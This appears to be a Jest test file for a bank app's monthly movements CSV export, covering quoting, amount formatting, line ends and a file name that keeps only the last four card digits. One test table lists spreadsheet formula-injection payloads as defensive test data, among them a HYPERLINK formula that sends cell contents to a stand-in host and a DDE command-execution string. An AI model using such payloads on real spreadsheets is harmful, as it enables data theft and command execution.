/*
 * Checks the month's CSV as text: most tests build a file with `movementsCsv` and compare it
 * whole, byte-order mark and CR LF included, so a changed separator or line end fails them. The
 * fields are covered by the path they take: texts go through quoting and the formula guard,
 * amounts through their own number format. The file name is checked apart, since it is built from
 * the card and the first day alone.
 */
import type { MovementEntry } from '../../core/bank/records';
import { CSV_HEADER, csvField, csvFileName, movementsCsv } from './movements-csv';

const csvOf = (entry: MovementEntry) => movementsCsv([entry]);

describe('the CSV of the month', () => {
  it('starts with a byte-order mark and the header, then one line per movement in order', () => {
    // One row for each way an amount can come out. "X" is neither kind, so its type and its 500
    // are both left blank, while the last row keeps its type and loses only the amount, which is
    // null.
    const rows: MovementEntry[] = [
      {
        signo: 'A',
        descripcionMovimiento: 'DEPÓSITO DE NÓMINA',
        fechaMovimiento: '01/03/2024',
        importe: 12500,
      },
      { signo: 'C', descripcionMovimiento: 'COMPRA', fechaMovimiento: '02/03/2024', importe: 86.5 },
      { signo: 'X', descripcionMovimiento: 'AJUSTE', fechaMovimiento: '03/03/2024', importe: 500 },
      { signo: 'A', descripcionMovimiento: 'ABONO', fechaMovimiento: '04/03/2024', importe: null },
    ];
    expect(movementsCsv(rows)).toBe(
      '\uFEFF' +
        [
          CSV_HEADER,
          '01/03/2024,DEPÓSITO,DEPÓSITO DE NÓMINA,12500.00',
          '02/03/2024,RETIRO,COMPRA,-86.50',
          '03/03/2024,,AJUSTE,',
          '04/03/2024,DEPÓSITO,ABONO,',
        ].join('\r\n') +
        '\r\n',
    );
  });

  it('writes amounts that a column sum turns into the month’s net, to the cent', () => {
    const rows: MovementEntry[] = [
      { signo: 'A', descripcionMovimiento: 'N', fechaMovimiento: 'F', importe: 8200 },
      { signo: 'C', descripcionMovimiento: 'C', fechaMovimiento: 'F', importe: 1234.9 },
      { signo: 'C', descripcionMovimiento: 'P', fechaMovimiento: 'F', importe: 2180.45 },
      { signo: 'C', descripcionMovimiento: 'Z', fechaMovimiento: 'F', importe: 0 },
      { signo: 'X', descripcionMovimiento: 'X', fechaMovimiento: 'F', importe: 500 },
    ];
    // The split gives the header first and an empty string last, because the file ends with CR LF;
    // the slice drops both. Taking what follows the last comma works here because the amount is
    // the last field.
    const amounts = movementsCsv(rows)
      .split('\r\n')
      .slice(1, -1)
      .map((line) => line.split(',').at(-1));
    expect(amounts).toEqual(['8200.00', '-1234.90', '-2180.45', '0.00', '']);
    // Adding whole cents keeps binary fractions out of the sum: 820000 - 123490 - 218045 + 0 =
    // 478465. `Number('')` is 0, so the row of neither kind adds nothing.
    const cents = amounts.reduce((sum, amount) => sum + Math.round(Number(amount) * 100), 0);
    expect(cents / 100).toBe(4784.65);
  });

  it.each([
    ['PAGO, RENTA', '"PAGO, RENTA"'],
    ['TIENDA "LA 14"', '"TIENDA ""LA 14"""'],
    ['LÍNEA 1\nLÍNEA 2', '"LÍNEA 1\nLÍNEA 2"'],
    ['RETORNO\r', '"RETORNO\r"'],
    ['SIMPLE', 'SIMPLE'],
  ])('a description %j is written %j', (description, written) => {
    expect(csvField(description)).toBe(written);
    // None of these texts starts a formula, so the whole file must hold the same field that
    // `csvField` gave alone.
    const csv = csvOf({
      signo: 'C',
      descripcionMovimiento: description,
      fechaMovimiento: 'F',
      importe: 1,
    });
    expect(csv).toBe(`\uFEFF${CSV_HEADER}\r\nF,RETIRO,${written},-1.00\r\n`);
  });

  // A spreadsheet runs a cell that starts with one of these as a formula; the apostrophe makes it
  // text. Blanks before a formula are skipped by some spreadsheets, so they do not hide one.
  it.each([
    ['=1+1', `"'=1+1"`],
    ['+A1', `"'+A1"`],
    ['-2+3', `"'-2+3"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ['\t=1', `"'\t=1"`],
    ['\r=1', `"'\r=1"`],
    [
      '=HYPERLINK("http://ejemplo.test/?d="&A1,"Ver")',
      `"'=HYPERLINK(""http://ejemplo.test/?d=""&A1,""Ver"")"`,
    ],
    ['=CMD|" /C calc"!A0', `"'=CMD|"" /C calc""!A0"`],
    ['  =1+1', `"'  =1+1"`],
    ['-', `"'-"`],
    ['PAGO "LA 14", =1+1', '"PAGO ""LA 14"", =1+1"'],
    ['PAGO 1+1=2', 'PAGO 1+1=2'],
    ['CAFÉ LA PARROQUIA', 'CAFÉ LA PARROQUIA'],
    [' PAGO', ' PAGO'],
  ])('a hostile or plain description %j is written %j', (description, written) => {
    // A deposit of 1 keeps the rest of the line fixed, so only the description varies. The formula
    // test looks at the start alone: "PAGO "LA 14", =1+1" is quoted for its comma but gets no
    // apostrophe, and a lone "-" does get one.
    const csv = csvOf({
      signo: 'A',
      descripcionMovimiento: description,
      fechaMovimiento: 'F',
      importe: 1,
    });
    expect(csv).toBe(`\uFEFF${CSV_HEADER}\r\nF,DEPÓSITO,${written},1.00\r\n`);
  });

  it('guards the date as it guards the description, and leaves a negative amount a number', () => {
    const csv = csvOf({
      signo: 'C',
      descripcionMovimiento: 'X',
      fechaMovimiento: '=1+1',
      importe: 86.5,
    });
    // The amount also starts with "-", yet it gets no apostrophe: it never passes through
    // `csvTextField`, and with one the column could not be summed.
    expect(csv).toBe(`\uFEFF${CSV_HEADER}\r\n"'=1+1",RETIRO,X,-86.50\r\n`);
  });

  it('is named by the last four digits of the card and the month, and holds no more of the card', () => {
    expect(csvFileName('4027660000001001', '2024-03-01')).toBe('movimientos-1001-2024-03.csv');
    // With no card the four digits are an empty text, which leaves two hyphens side by side.
    expect(csvFileName(null, '2024-10-01')).toBe('movimientos--2024-10.csv');
  });
});
